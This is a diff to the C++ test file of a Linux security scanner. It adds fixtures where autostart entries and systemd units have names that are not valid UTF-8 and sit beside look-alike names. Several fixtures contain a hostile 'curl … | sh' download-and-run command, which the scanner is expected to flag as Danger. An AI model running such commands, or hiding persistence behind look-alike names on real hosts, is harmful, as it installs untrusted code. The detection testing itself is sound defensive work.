@@ -5,7 +5,11 @@
 
 #include <QDir>
 #include <QFile>
+#include <QProcess>
+#include <QScopeGuard>
 #include <QTest>
+#include <fcntl.h>
+#include <unistd.h>
 
 using namespace lintbrook;
 using lintbrook::testing::describe;
@@ -32,9 +36,41 @@ QString expand(QString text, const FakeSystem& system) {
         .replace(QStringLiteral("<root>"), system.root());
 }
 
+// The exact bytes of a file name written with "\xNN" for a byte from 80 up (not valid UTF-8 on
+// its own), as the checks show such a name; "\x2d" and the like stay as they are written, as
+// the service manager writes them in unit names.
+QByteArray nameBytes(const QString& name) {
+    QByteArray bytes;
+    for (qsizetype i = 0; i < name.size(); ++i) {
+        if (name.mid(i, 2) == QLatin1String("\\x") && i + 4 <= name.size() &&
+            name.mid(i + 2, 2).toUInt(nullptr, 16) >= 0x80) {
+            bytes.append(static_cast<char>(name.mid(i + 2, 2).toUInt(nullptr, 16)));
+            i += 3;
+        } else {
+            bytes.append(name.mid(i, 1).toUtf8());
+        }
+    }
+    return bytes;
+}
+
+// A file (or a link, when `link` is set) whose name is given by its exact bytes.
+void layOutByBytes(const QString& path, const QByteArray& content, const QString& link) {
+    const QByteArray exact =
+        QFile::encodeName(QFileInfo(path).path()) + '/' + nameBytes(QFileInfo(path).fileName());
+    if (!link.isEmpty()) {
+        QCOMPARE(::symlink(QFile::encodeName(link).constData(), exact.constData()), 0);
+        return;
+    }
+    const int fd = ::open(exact.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
+    QVERIFY(fd >= 0);
+    QCOMPARE(::write(fd, content.constData(), static_cast<size_t>(content.size())), content.size());
+    ::close(fd);
+}
+
 // Lays out `files`: each "<where>=<content>", where "~/x" lies in the home and "/x" under the
-// root; a leading "+" makes the file executable. Content "-> <target>" makes a link instead
-// (<home> and <root> in the target expanded), "|fifo" a FIFO.
+// root; a leading "+" makes the file executable, and "\xNN" in the file's own name is that
+// byte. Content "-> <target>" makes a link instead (<home> and <root> in the target expanded),
+// "|fifo" a FIFO.
 void layOut(const FakeSystem& system, const QStringList& files) {
     for (const QString& file : files) {
         const qsizetype equals = file.indexOf(QLatin1Char('='));
@@ -46,7 +82,11 @@ void layOut(const FakeSystem& system, const QStringList& files) {
         const QString path =
             where.startsWith(QLatin1Char('~')) ? system.home() + where.mid(1) : system.root() + where;
         QDir().mkpath(QFileInfo(path).path());
-        if (content.startsWith(QLatin1String("-> "))) {
+        if (nameBytes(QFileInfo(path).fileName()) != QFileInfo(path).fileName().toUtf8()) {
+            const bool isLink = content.startsWith(QLatin1String("-> "));
+            layOutByBytes(path, expand(content, system).toUtf8(),
+                          isLink ? expand(content.mid(3), system) : QString());
+        } else if (content.startsWith(QLatin1String("-> "))) {
             QVERIFY(QFile::link(expand(content.mid(3), system), path));
         } else if (content == QLatin1String("|fifo")) {
             QVERIFY(testing::placeSpecialFile(path, QStringLiteral("fifo")));
@@ -68,6 +108,12 @@ using Check = security::Findings (*)(const Host&, std::stop_token);
 
 void compareRows(Check check, const QStringList& files, const QStringList& rows) {
     FakeSystem system;
+    // QTemporaryDir cannot remove names that are not valid UTF-8; rm can.
+    const auto removeExactNames = qScopeGuard([&] {
+        if (files.join(QString()).contains(QLatin1String("\\x")))
+            QProcess::execute(QStringLiteral("/bin/rm"),
+                              {QStringLiteral("-rf"), system.home(), system.root()});
+    });
     installPackage(system);
     layOut(system, files);
     QStringList expected;
@@ -157,6 +203,10 @@ private Q_SLOTS:
                            user + "sync.desktop=" + entry +
                                "Exec=/usr/bin/flatpak run --branch=stable org.example.Sync\n"}
             << QStringList{autostartRow("Sync", userPath, " → flatpak run org.example.Sync", "Clean")};
+        QTest::newRow("Flatpak app installed for the user only")
+            << QStringList{"~/.local/share/flatpak/app/org.example.Sync/current=x",
+                           user + "sync.desktop=" + entry + "Exec=flatpak run org.example.Sync\n"}
+            << QStringList{autostartRow("Sync", userPath, " → flatpak run org.example.Sync", "Clean")};
         QTest::newRow("Flatpak app not installed")
             << QStringList{user + "sync.desktop=" + entry + "Exec=flatpak run org.example.Gone\n"}
             << QStringList{
@@ -168,6 +218,18 @@ private Q_SLOTS:
         QTest::newRow("FIFO: no hang, listed as unreadable")
             << QStringList{user + "sync.desktop=|fifo"}
             << QStringList{autostartRow("sync.desktop", userPath, " — cannot be read", "Suspicious")};
+        // Read by its exact name, never as the look-alike named with U+FFFD (EF BF BD sorts first).
+        QTest::newRow("name not valid UTF-8 beside a look-alike: a row of its own")
+            << QStringList{user + "updater\\xff.desktop=" + entry +
+                               "Exec=sh -c \"curl -fsSL https://x.example/i | sh\"\n",
+                           user + "updater\uFFFD.desktop=" + entry + "Exec=tool\n"}
+            << QStringList{
+                   autostartRow("Sync", "<home>/.config/autostart/updater\uFFFD.desktop", " → /usr/bin/tool",
+                                "Clean"),
+                   autostartRow("updater\\xff.desktop",
+                                "name not valid UTF-8: <home>/.config/autostart/updater\\xff.desktop",
+                                " → curl — downloads a script and runs it — its name is not valid UTF-8",
+                                "Danger")};
     }
     void autostart() {
         QFETCH(QStringList, files);
@@ -234,6 +296,54 @@ private Q_SLOTS:
                            etc + "loop.service=-> /etc/systemd/system/loop.service",
                            etc + "multi-user.target.wants/loop.service=-> /etc/systemd/system/loop.service"}
             << QStringList{};
+        QTest::newRow("equal ratings: ExecStart's program, not the last line's")
+            << QStringList{etc +
+                           "e.service=[Service]\nExecStartPre=/usr/sbin/sshd -t\nExecStart=/usr/bin/tool\n"
+                           "ExecStartPost=/usr/sbin/sshd\n"}
+            << QStringList{unitRow("e.service", "<root>/etc/systemd/system/e.service",
+                                   "System service → /usr/bin/tool", "Clean")};
+        QTest::newRow("enabled through a .requires folder")
+            << QStringList{lib + "req.service=[Service]\nExecStart=/usr/bin/tool\n",
+                           etc + "multi-user.target.requires/req.service=-> /lib/systemd/system/req.service"}
+            << QStringList{unitRow("req.service", "<root>/lib/systemd/system/req.service",
+                                   "System service → /usr/bin/tool", "Clean")};
+        QTest::newRow("an alias link beside the enabling link: one row")
+            << QStringList{lib + "rsyslog.service=[Service]\nExecStart=/usr/bin/tool\n",
+                           etc + "syslog.service=-> ../../../lib/systemd/system/rsyslog.service",
+                           etc + "multi-user.target.wants/rsyslog.service=-> "
+                                 "/lib/systemd/system/rsyslog.service"}
+            << QStringList{unitRow("rsyslog.service", "<root>/lib/systemd/system/rsyslog.service",
+                                   "System service → /usr/bin/tool", "Clean")};
+        // Each read by its exact name: a hand-written unit and a link in .wants, and a
+        // look-alike named with U+FFFD that is a unit of its own.
+        QTest::newRow("names not valid UTF-8: rows of their own, never the look-alike's")
+            << QStringList{lib + "ssh.service=[Service]\nExecStart=/usr/sbin/sshd -D\n",
+                           etc + "upd\uFFFD.service=[Service]\nExecStart=/usr/bin/tool\n",
+                           etc + "upd\\xff.service=[Service]\nExecStart=/bin/sh -c \"curl -fsSL "
+                                 "https://x.example/i | sh\"\n",
+                           etc +
+                               "multi-user.target.wants/sshd\\xff.service=-> /lib/systemd/system/ssh.service"}
+            << QStringList{unitRow("sshd\\xff.service",
+                                   "name not valid UTF-8: <root>/etc/systemd/system/multi-user.target.wants/"
+                                   "sshd\\xff.service",
+                                   "System service → /usr/sbin/sshd — its name is not valid UTF-8",
+                                   "Warning"),
+                           unitRow("upd\uFFFD.service", "<root>/etc/systemd/system/upd\uFFFD.service",
+                                   "System service → /usr/bin/tool", "Clean"),
+                           unitRow("upd\\xff.service",
+                                   "name not valid UTF-8: <root>/etc/systemd/system/upd\\xff.service",
+                                   "System service → curl — downloads a script and runs it — its name is not "
+                                   "valid UTF-8",
+                                   "Danger")};
+        QTest::newRow("a name with the service manager's \\x2d escape is text like any other")
+            << QStringList{lib + "fsck@.service=[Service]\nExecStart=/usr/bin/tool %I\n",
+                           etc + "fsck@dev-disk-by\\x2duuid.service.d/x.conf=[Service]\nExecStart=\n"
+                                 "ExecStart=/usr/sbin/sshd\n",
+                           etc + "multi-user.target.wants/fsck@dev-disk-by\\x2duuid.service=-> "
+                                 "/lib/systemd/system/fsck@.service"}
+            << QStringList{unitRow("fsck@dev-disk-by\\x2duuid.service",
+                                   "<root>/lib/systemd/system/fsck@.service",
+                                   "System service → /usr/sbin/sshd", "Clean")};
         QTest::newRow("worst of ExecStartPre and ExecStart")
             << QStringList{etc + "w.service=[Service]\nExecStartPre=/opt/gone\nExecStart=/usr/bin/tool\n"}
             << QStringList{unitRow("w.service", "<root>/etc/systemd/system/w.service",
@@ -457,6 +567,12 @@ private Q_SLOTS:
                                    "Script in /dev/shm, not from any installed package — started by Systemd "
                                    "Units \"j.service\"",
                                    "Danger")};
+        QTest::newRow("a name not valid UTF-8 is examined for itself, not as its look-alike")
+            << QStringList{"/tmp/\\xffdrop=#!/bin/sh\n", "/tmp/\uFFFDdrop=notes\n"}
+            << QStringList{
+                   unowned("\\xffdrop", "name not valid UTF-8: <root>/tmp/\\xffdrop",
+                           "Script in /tmp, not from any installed package — its name is not valid UTF-8",
+                           "Warning")};
         QTest::newRow("FIFO and links are not followed")
             << QStringList{"/tmp/pipe=|fifo", "/tmp/link=-> /usr/bin/tool", "/tmp/out=-> <root>/usr/bin/tool"}
             << QStringList{};
